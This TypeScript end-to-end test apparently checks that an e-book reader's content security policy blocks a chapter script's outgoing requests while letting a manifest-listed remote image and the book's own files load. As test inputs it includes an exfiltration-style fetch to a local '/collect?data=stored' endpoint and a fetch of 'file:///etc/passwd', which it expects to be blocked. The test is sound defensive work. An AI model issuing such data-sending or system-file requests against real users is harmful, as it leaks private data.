/*
 * Checks which requests a script in a book's chapter can get out. A loopback server notes each URL
 * it is asked for, and a copy of the sample book lists one of that server's images in its
 * manifest. The test tries fetches and images from inside the chapter and compares three views of
 * the result: what the script received, which violations the browser reported and what reached the
 * server.
 */
import { cp, mkdtemp, readFile, rm, writeFile } from "node:fs/promises";
import { createServer, type Server } from "node:http";
import type { AddressInfo } from "node:net";
import { tmpdir } from "node:os";
import { join } from "node:path";
import { firstPageChange, recordHostEvents } from "./reader-page.ts";
import { bookFrame } from "./shell-helpers.ts";
import { projectRoot, startE2eShell, step, type E2eShell } from "./support.ts";

describe("the policy of a book's documents", () => {
  let app: E2eShell;
  let work: string;
  let outside: Server;
  let outsideOrigin: string;
  const asked: string[] = [];
  beforeAll(async () => {
    // Another origin on loopback stands for the network: reachable, so only the policy can stop a request.
    const png = await readFile(join(projectRoot, "test/fixtures/three-chapters/OEBPS/images/cover.png"));
    outside = createServer((req, res) => {
      asked.push(req.url ?? "");
      // The open CORS header matters: without it a cross-origin fetch would fail anyway, and
      // "failed" would say nothing about the policy.
      res.writeHead(200, { "content-type": req.url?.endsWith(".png") ? "image/png" : "text/plain", "access-control-allow-origin": "*" });
      res.end(req.url?.endsWith(".png") ? png : "secret sent");
    });
    // The server must listen before the manifest is written, because its port is part of the
    // listed address.
    await new Promise<void>((resolve) => outside.listen(0, "127.0.0.1", resolve));
    outsideOrigin = `http://127.0.0.1:${(outside.address() as AddressInfo).port}`;
    work = await mkdtemp(join(tmpdir(), "book-policy-"));
    const book = join(work, "book");
    await cp(join(projectRoot, "test/fixtures/three-chapters"), book, { recursive: true });
    const opf = join(book, "OEBPS/package.opf");
    const listed = `<item id="remote-cover" href="${outsideOrigin}/listed.png" media-type="image/png"/>`;
    await writeFile(opf, (await readFile(opf, "utf8")).replace("</manifest>", `${listed}</manifest>`));
    app = await startE2eShell([book]);
    await recordHostEvents(app.page);
  });
  afterAll(async () => {
    // The guards let the cleanup run when the setup failed half way and left some of these unset.
    await app?.stop();
    outside?.close();
    if (work) await rm(work, { recursive: true, force: true });
  });

  test("a chapter's requests out are blocked, a listed remote image is allowed, the book's own files load", async () => {
    const { page, shell } = app;
    const [book] = shell.assets.list();
    await firstPageChange(page);
    const frame = await bookFrame(page, book?.id ?? "");
    const seen = await step(page, "the chapter tries", () =>
      frame.evaluate(async (origin) => {
        const violations: string[] = [];
        document.addEventListener("securitypolicyviolation", (event) => violations.push(`${event.effectiveDirective} ${event.blockedURI}`));
        // Both outcomes become a string, so a blocked fetch does not reject and end the whole
        // evaluation.
        const tried = async (address: string) => fetch(address).then((r) => `answered ${r.status}`, () => "failed");
        const image = (address: string) =>
          new Promise<number>((resolve) => {
            const img = document.createElement("img");
            // A decoded image has a width above 0, so 0 can stand for failure.
            img.onload = () => resolve(img.naturalWidth);
            img.onerror = () => resolve(0);
            img.src = address;
            document.body.append(img);
          });
        // The attempts are awaited one after another, which fixes the order of the violations that
        // are later compared as a list.
        const fetched = [await tried(`${origin}/collect?data=stored`), await tried("file:///etc/passwd")];
        const images = [await image(`${origin}/unlisted.png`), await image(`${origin}/listed.png`)];
        const own = await image(new URL("../images/cover.png", location.href).href);
        // Violation events can arrive after the request has failed; the pause lets late ones in,
        // an unexpected one for the listed image included.
        await new Promise((resolve) => setTimeout(resolve, 300));
        return { violations, fetched, images, own };
      }, outsideOrigin),
    );
    expect(seen.fetched).toEqual(["failed", "failed"]);
    // The browser's own reports: the two requests and the unlisted image; nothing about the listed one.
    expect(seen.violations).toEqual([`connect-src ${outsideOrigin}/collect?data=stored`, "connect-src file", `img-src ${outsideOrigin}/unlisted.png`]);
    expect(seen.images[0]).toBe(0);
    expect(seen.images[1]).toBeGreaterThan(0);
    expect(seen.own).toBeGreaterThan(0);
    // One entry proves two things: the listed image did come from the outside server, and neither
    // the fetch nor the unlisted image reached it.
    expect(asked).toEqual(["/listed.png"]);
  });
});
